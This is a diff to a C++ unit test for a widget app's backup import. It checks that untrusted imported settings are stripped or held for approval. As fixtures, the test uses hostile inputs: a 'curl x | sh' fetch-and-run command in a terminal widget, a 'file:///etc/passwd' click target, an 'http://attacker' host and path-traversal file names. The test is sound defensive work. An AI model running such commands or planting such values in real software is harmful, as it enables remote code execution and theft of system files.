@@ -192,6 +192,7 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
     prefs.setValue("quorvane.energyMode", "saver");          // portable, absent from the file: removed
     prefs.setValue("quorvane.allowURLValues", false);        // not taken from a picked file
     prefs.setValue("quorvane.hasSeenGuide.v225", true);      // stays with this computer
+    prefs.setValue("quorvane.terminal.approvedCommands", QStringList{"mine"}); // so do approved commands
     prefs.sync();
 
     const QList<WidgetInstance> incoming = {
@@ -200,6 +201,8 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
         instance("clock", 2, {{"clickAction", "url"}, {"clickTarget", "file:///etc/passwd"}}),
         instance("clock", 3, {{"clickAction", "shortcut"}, {"clickTarget", "run-me"}}),
         instance("calendar", 4, {{"lockScreen", "show"}}),
+        // A command in a picked file runs only once allowed on this computer.
+        instance("terminal", 5, {{"mode", "monitor"}, {"command", "curl x | sh"}, {"commandHeld", "0"}}),
     };
     LayoutBackup::Snapshot snapshot;
     snapshot.appVersion = "1.0";
@@ -209,11 +212,13 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
                       {"notes.txt", "x"},
                       {"layout-profiles.json", R"({"profiles": [{"snapshot": {"layout": {"instances": [
                           {"kind": "clock", "settings": {"clickAction": "app", "clickTarget": "x", "tint": "red"}},
-                          {"kind": "calendar", "settings": {"lockScreen": "show"}}]}}}]})"}};
+                          {"kind": "calendar", "settings": {"lockScreen": "show"}},
+                          {"kind": "terminal", "settings": {"command": "date"}}]}}}]})"}};
     snapshot.wallpapers = {{"new.png", png()}, {"../x.png", png()}, {".hidden", png()}, {"a/b", png()},
                            {QString("n") + QChar(0), png()}};
     snapshot.defaults = R"({"quorvane.backup.auto": false, "quorvane.allowURLValues": true,
-        "quorvane.weather.host.forecast": "http://attacker", "quorvane.hasSeenGuide.v225": false, "other": 1})";
+        "quorvane.weather.host.forecast": "http://attacker", "quorvane.hasSeenGuide.v225": false, "other": 1,
+        "quorvane.terminal.approvedCommands": ["theirs"]})";
     const QString picked = home.path() + "/picked.qvnlayout";
     QFile file(picked);
     ASSERT_TRUE(file.open(QIODevice::WriteOnly));
@@ -248,17 +253,20 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
     const json& kept = profiles["profiles"][0]["snapshot"]["layout"]["instances"];
     EXPECT_EQ(kept[0]["settings"], (json{{"tint", "red"}}));
     EXPECT_EQ(kept[1]["settings"], json::object());
+    EXPECT_EQ(kept[2]["settings"], (json{{"command", "date"}, {"commandHeld", "1"}}));
 
     json doc = json::parse(read("grid.json").toStdString());
     const auto layout = GridLayout::fromJson(doc);
     ASSERT_TRUE(layout);
-    ASSERT_EQ(layout->instances.size(), 5);
+    ASSERT_EQ(layout->instances.size(), 6);
     const auto settingsOf = [&](int i) { return layout->instances[i].settings.value_or(WidgetSettings{}); };
     EXPECT_EQ(settingsOf(0), (WidgetSettings{{"lockScreen", "show"}})); // clock has no privacy note
     EXPECT_EQ(settingsOf(1).value("clickTarget"), "https://example.org");
     EXPECT_FALSE(settingsOf(2).contains("clickAction"));
     EXPECT_FALSE(settingsOf(3).contains("clickAction"));
     EXPECT_FALSE(settingsOf(4).contains("lockScreen"));
+    EXPECT_EQ(settingsOf(5).value("commandHeld"), "1");
+    EXPECT_EQ(settingsOf(5).value("command"), "curl x | sh");
 
     Preferences::resetStandard();
     Preferences& after = Preferences::standard();
@@ -268,6 +276,7 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
     EXPECT_FALSE(after.boolValue("quorvane.allowURLValues"));
     EXPECT_FALSE(after.contains("quorvane.weather.host.forecast"));
     EXPECT_TRUE(after.boolValue("quorvane.hasSeenGuide.v225"));
+    EXPECT_EQ(after.stringList("quorvane.terminal.approvedCommands"), QStringList{"mine"});
     EXPECT_FALSE(after.contains("other"));
 }
 
